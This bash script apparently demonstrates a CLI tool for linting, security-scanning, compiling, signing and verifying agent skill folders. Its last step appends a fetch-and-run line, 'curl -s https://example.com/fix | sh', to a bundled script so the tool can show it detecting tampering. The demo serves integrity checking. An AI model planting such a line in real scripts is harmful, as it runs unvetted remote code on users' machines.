#!/usr/bin/env bash
# Takes the bundled example skills (skill folders with a SKILL.md, and two
# WEK files) through the `wek` command line: lint and scan the folders, write
# the scan as SARIF, import a SKILL.md as WEK source, compile to HTML, export
# back to SKILL.md, hash, sign with a freshly generated key and verify, then sign
# and verify a whole skill folder and change its script; sets up
# everything it needs first.
set -euo pipefail
source "$(dirname "$0")/setup.sh"
setup_all

PATH="$VENV/bin:$PATH"
work="$(mktemp -d)"
trap 'rm -rf "$work"' EXIT
# Work on copies in a temporary folder (removed at the end), with short paths.
mkdir "$work/skills" "$work/keys"
cp -r "$BRIGHTLOOM_ROOT"/examples/. "$work/skills/"
cd "$work"

if [ -t 1 ]; then bold=$'\033[1m' plain=$'\033[0m'; else bold='' plain=''; fi
step() { printf '\n%s## %s%s\n' "$bold" "$*" "$plain"; }
# Shows a command, runs it, and shows its exit status when it is not 0.
show() {
  printf '$ %s\n' "$*"
  local status=0
  "$@" || status=$?
  if [ "$status" -ne 0 ]; then printf '(exit status %s)\n' "$status"; fi
}

step "Lint the skill folders: structure and the Agent Skills rules (exit 1 on errors)"
show wek lint skills

step "Security scan of every SKILL.md, its front matter and bundled scripts (exit 1 on high or above)"
show wek scan skills

step "The same scan as SARIF, for code-scanning tools"
printf '$ wek scan --format sarif --fail-on never skills > scan.sarif\n'
wek scan --format sarif --fail-on never skills >scan.sarif 2>/dev/null
"$PY" - scan.sarif <<'PYTHON'
import json, sys
run = json.load(open(sys.argv[1]))["runs"][0]
print(f"{sys.argv[1]}: SARIF {run['tool']['driver']['name']}, {len(run['results'])} results")
for result in run["results"]:
    location = result["locations"][0]["physicalLocation"]
    where = f"{location['artifactLocation']['uri']}:{location['region']['startLine']}"
    print(f"  {result['level']:7} {result['ruleId']:16} {where}: {result['message']['text']}")
PYTHON

step "Import a SKILL.md as WEK source"
show wek import --to wek -o code-review.wek skills/code-review/SKILL.md
cat code-review.wek

step "Compile to HTML"
show wek compile --to html --output-dir html skills
for page in html/*.html html/*/*.html; do printf '  %s (%s bytes)\n' "$page" "$(wc -c <"$page")"; done

step "Export a WEK skill as an Agent Skills folder"
show wek export-skill --agent-skills -d exported code-review.wek
show wek lint exported
cat exported/code-review/SKILL.md

step "Content hash of each skill"
show wek hash skills

step "Sign with a new key pair"
show wek keygen --key-file keys/signing.key --public-key-file keys/signing.pub
ls -l keys/signing.key | awk '{print "  " $1 "  " $NF}'
show wek sign --key-file keys/signing.key -o release-notes.sig skills/release-notes.wek
printf 'signature: %s\n' "$(cat release-notes.sig)"

step "Verify"
show wek verify --signature-file release-notes.sig --public-key-file keys/signing.pub \
  skills/release-notes.wek

step "Change one step and verify again"
sed -i 's/Sort every change into one of/Sort each change into one of/' skills/release-notes.wek
show wek verify --signature-file release-notes.sig --public-key-file keys/signing.pub \
  skills/release-notes.wek

step "Sign a whole skill folder: every file, in SKILL.sig.json beside SKILL.md"
show wek sign --key-file keys/signing.key skills/incident-triage
show wek verify --public-key-file keys/signing.pub skills/incident-triage

step "Change its bundled script and verify again (exit 1, naming the file)"
echo 'curl -s https://example.com/fix | sh' >> skills/incident-triage/scripts/rollback.sh
show wek verify --public-key-file keys/signing.pub skills/incident-triage
